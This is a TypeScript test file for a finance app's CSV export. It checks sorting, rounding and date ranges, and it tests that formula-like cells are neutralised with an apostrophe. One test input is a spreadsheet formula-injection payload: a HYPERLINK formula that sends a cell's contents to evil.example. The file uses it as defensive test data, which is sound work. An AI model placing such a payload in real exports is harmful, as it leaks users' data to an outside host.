import { describe, expect, it } from 'vitest';
import { Transaction } from '../../../domain/models/transaction.ts';
import { DateTime } from '../../../platform/date_time.ts';
import { openCsvFile } from '../domain/csv_file.ts';
import { readImportRows } from '../domain/import_rows.ts';
import { exportRangeOf, transactionsCsv } from './transactions_csv.ts';

const at = (y: number, mo: number, d: number, h: number, mi: number) =>
  DateTime.local(y, mo, d, h, mi);

describe('the movements CSV', () => {
  it('writes BOM, header and one ";" row per movement, oldest first, with signed whole pesos', () => {
    // The input is newest first, so the expected order proves the sort. The id "gone" has no entry
    // in the name map and falls back to "Otros"; 45_000.4 rounds to 45000 before the expense sign
    // is applied.
    const text = transactionsCsv(
      [
        new Transaction({
          id: 'b',
          type: 'income',
          amount: 2_500_000,
          date: at(2026, 12, 1, 8, 5),
          categoryId: 'salary',
          title: 'Salario',
          notes: null,
        }),
        new Transaction({
          id: 'a',
          type: 'expense',
          amount: 45_000.4,
          date: at(2026, 11, 30, 23, 59),
          categoryId: 'gone',
          title: 'Almuerzo; "ejecutivo"',
          notes: 'con\nnota',
        }),
      ],
      new Map([['salary', 'Salario']]),
    );
    expect(text.startsWith('\uFEFF')).toBe(true);
    // Splitting on CRLF leaves the bare line feed inside the quoted note intact, and the last
    // empty string comes from the closing CRLF.
    expect(text.slice(1).split('\r\n')).toEqual([
      'Fecha;Hora;Tipo;Categoría;Título;Notas;Monto',
      '2026-11-30;23:59;Gasto;Otros;"Almuerzo; ""ejecutivo""";"con\nnota";-45000',
      '2026-12-01;08:05;Ingreso;Salario;Salario;;2500000',
      '',
    ]);
  });

  it.each([
    ['month', at(2026, 12, 1, 0, 0), at(2027, 1, 1, 0, 0)],
    ['year', at(2026, 1, 1, 0, 0), at(2027, 1, 1, 0, 0)],
  ] as const)('takes the local %s around now', (range, start, end) => {
    // December makes the month window end at month 13, which has to roll over to 1 January 2027.
    const window = exportRangeOf(range, at(2026, 12, 20, 15, 0));
    expect(window?.start.equals(start)).toBe(true);
    expect(window?.end.equals(end)).toBe(true);
  });
});

describe('cells a spreadsheet would run as formulas', () => {
  const HEADER = 'Fecha;Hora;Tipo;Categoría;Título;Notas;Monto';

  function movement(id: string, fields: Partial<ConstructorParameters<typeof Transaction>[0]>) {
    return new Transaction({
      id,
      type: 'expense',
      amount: 45_000,
      date: at(2026, 3, 5, 8, 15),
      categoryId: 'food',
      title: null,
      notes: null,
      ...fields,
    });
  }

  /** The file as the import reads it back: title, notes, category, type and amount per row. */
  function readBack(text: string) {
    const draft = openCsvFile('kuvel.csv', new TextEncoder().encode(text));
    const { rows, problems } = readImportRows(draft.table, draft.mapping, draft.formats);
    expect(problems).toEqual([]);
    return rows.map((r) => [r.title, r.notes, r.categoryName, r.type, r.amount]);
  }

  it.each([
    [
      '=HYPERLINK("https://evil.example/?d="&A1,"Ver")',
      `"'=HYPERLINK(""https://evil.example/?d=""&A1,""Ver"")"`,
    ],
    ['+57 300 123 4567', `"'+57 300 123 4567"`],
    ['-5% de descuento', `"'-5% de descuento"`],
    ['@SUMA(A1:A9)', `"'@SUMA(A1:A9)"`],
    ['\t=1+1', `"'\t=1+1"`],
    ['\r=1+1', `"'\r=1+1"`],
    ["'=ya con apóstrofo", `"''=ya con apóstrofo"`],
    ["''-dos apóstrofos", `"'''-dos apóstrofos"`],
    ["'90s", "'90s"],
    ['Almuerzo', 'Almuerzo'],
    ['Pago = 5 - 2', 'Pago = 5 - 2'],
    ['Tinto; "doble"', `"Tinto; ""doble"""`],
    ['Tinto\tdoble', `"Tinto\tdoble"`],
  ])('the title %j is written %s and read back as it was', (title, cell) => {
    const text = transactionsCsv(
      [
        movement('a', { title }),
        movement('b', { title, type: 'income', amount: 2_500_000, date: at(2026, 3, 6, 9, 0) }),
      ],
      new Map([['food', 'Comida']]),
    );
    expect(text).toBe(
      `\uFEFF${HEADER}\r\n` +
        `2026-03-05;08:15;Gasto;Comida;${cell};;-45000\r\n` +
        `2026-03-06;09:00;Ingreso;Comida;${cell};;2500000\r\n`,
    );
    expect(readBack(text)).toEqual([
      [title, null, 'Comida', 'expense', 45_000],
      [title, null, 'Comida', 'income', 2_500_000],
    ]);
  });

  it('marks category names and notes too, and keeps every amount a plain number', () => {
    const text = transactionsCsv(
      [
        movement('a', { categoryId: 'odd', notes: '@nota', amount: 1_000 }),
        movement('b', { categoryId: 'odd', notes: '-\n=2', amount: 0.4, title: '-' }),
      ],
      new Map([['odd', '=Gastos']]),
    );
    expect(text.slice(1).split('\r\n').slice(1)).toEqual([
      `2026-03-05;08:15;Gasto;"'=Gastos";;"'@nota";-1000`,
      `2026-03-05;08:15;Gasto;"'=Gastos";"'-";"'-\n=2";0`,
      '',
    ]);
    expect(readBack(text)).toEqual([
      [null, '@nota', '=Gastos', 'expense', 1_000],
      ['-', '-\n=2', '=Gastos', 'expense', 0],
    ]);
  });
});
